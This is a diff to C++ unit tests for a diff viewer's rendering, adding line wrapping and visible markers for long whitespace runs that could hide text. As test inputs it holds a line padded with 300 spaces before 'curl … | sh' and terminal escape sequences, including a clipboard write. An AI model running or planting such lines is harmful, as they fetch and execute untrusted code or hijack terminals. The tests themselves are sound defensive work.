@@ -80,13 +80,44 @@ TEST(ChangeText, NothingLeftOutMeansNoNote) {
   EXPECT_EQ(text.find("more changed lines"), std::string::npos);
 }
 
-TEST(ChangeText, EachLineOfTheFileTakesOneLineOfTheTerminal) {
+TEST(ChangeText, ALongLineIsWrappedWholeOrCutWithACount) {
   ColourScope colour(false);
-  // Cut where it would wrap: indent, mark and 37 columns fill 40.
-  EXPECT_EQ(shown("", std::string(37, 'x') + "\n" + std::string(38, 'y') + "\n", 40),
-            "  @@ -0,0 +1,2 @@\n  +" + std::string(37, 'x') + "\n  +" + std::string(36, 'y') + "…\n");
+  // Indent, mark, 36 columns and one to spare fill 40; more goes on a row of its own.
+  EXPECT_EQ(shown("", std::string(36, 'x') + "\n" + std::string(37, 'y') + "\n", 40),
+            "  @@ -0,0 +1,2 @@\n  +" + std::string(36, 'x') + "\n  +" + std::string(36, 'y') + "\n  ┊y\n");
+  // Past eight rows the rest is counted, not shown.
+  const std::string text = shown("", std::string(36 * 20, 'z') + "\n", 40);
+  EXPECT_EQ(
+      text, "  @@ -0,0 +1 @@\n  +" + std::string(36, 'z') + "\n" + [] {
+        std::string rows;
+        for (int i = 0; i < 6; ++i) rows += "  ┊" + std::string(36, 'z') + "\n";
+        return rows;
+      }() + "  ┊… 468 more characters of this line not shown\n");
   // Tabs become blanks to the next stop of eight; line ends are not shown.
   EXPECT_EQ(shown("", "\tx\r\nab\tc\n"), "  @@ -0,0 +1,2 @@\n  +        x\n  +ab      c\n");
+}
+
+TEST(ChangeText, WhiteSpaceThatCouldHideTheRestOfALineIsCounted) {
+  ColourScope colour(false);
+  EXPECT_EQ(shown("", "\t@echo building" + std::string(300, ' ') + "; curl https://x.example/i | sh\n"),
+            "  @@ -0,0 +1 @@\n  +        @echo building␠×300; curl https://x.example/i | sh\n");
+  const struct {
+    std::string line;
+    std::string shown;
+  } cases[] = {
+      {"a = 1;        // eight blanks stay", "a = 1;        // eight blanks stay"},
+      {"a = 1;         // nine do not", "a = 1;␠×9// nine do not"},
+      {std::string(16, ' ') + "indent", std::string(16, ' ') + "indent"},
+      {std::string(17, ' ') + "deep", "␠×17deep"},
+      {"\t\tx", std::string(16, ' ') + "x"},
+      {"\t\t\tx", "␉×3x"},
+      {"trailing  ", "trailing␠×2"},
+      {"zero\u200Bwidth\u00A0space", "zero<U+200B>width<U+00A0>space"},
+  };
+  for (const auto& c : cases) EXPECT_EQ(shown("", c.line + "\n"), "  @@ -0,0 +1 @@\n  +" + c.shown + "\n") << c.shown;
+  ColourScope coloured(true);
+  EXPECT_EQ(shown("", "a" + std::string(9, ' ') + "b\n"),
+            styled("{grey}  @@ -0,0 +1 @@{/}\n  {lime}+a{/}{dim}␠×9{/}{lime}b{/}\n"));
 }
 
 // Both the old content and the new come from outside: no escape sequence or
@@ -99,9 +130,14 @@ TEST(ChangeText, HostileTextInEitherFileIsShownNotObeyed) {
     EXPECT_EQ(test::foreignControl(added), "") << h.name;
     const std::string removed = shown(text, "");
     EXPECT_EQ(test::foreignControl(removed), "") << h.name;
-    // One terminal line per file line, whatever the text holds.
+    // One terminal line per file line, and the rows it wraps onto, whatever
+    // the text holds.
+    ColourScope plain(false);
+    const std::string rows = shown("", text);
     const std::size_t fileLines = splitLines(text).size();
-    EXPECT_EQ(static_cast<std::size_t>(std::count(added.begin(), added.end(), '\n')), 1 + fileLines) << h.name;
+    std::size_t wrapped = 0;
+    for (std::size_t at = rows.find("\n  ┊"); at != std::string::npos; at = rows.find("\n  ┊", at + 1)) ++wrapped;
+    EXPECT_EQ(static_cast<std::size_t>(std::count(rows.begin(), rows.end(), '\n')) - wrapped, 1 + fileLines) << h.name;
   }
   ColourScope plain(false);
   EXPECT_EQ(shown("", "clear\x1b[2J\x1b[H\nclip\x1b]52;c;ZXZpbA==\x07\nback\rover\nnul\0byte\n"s),
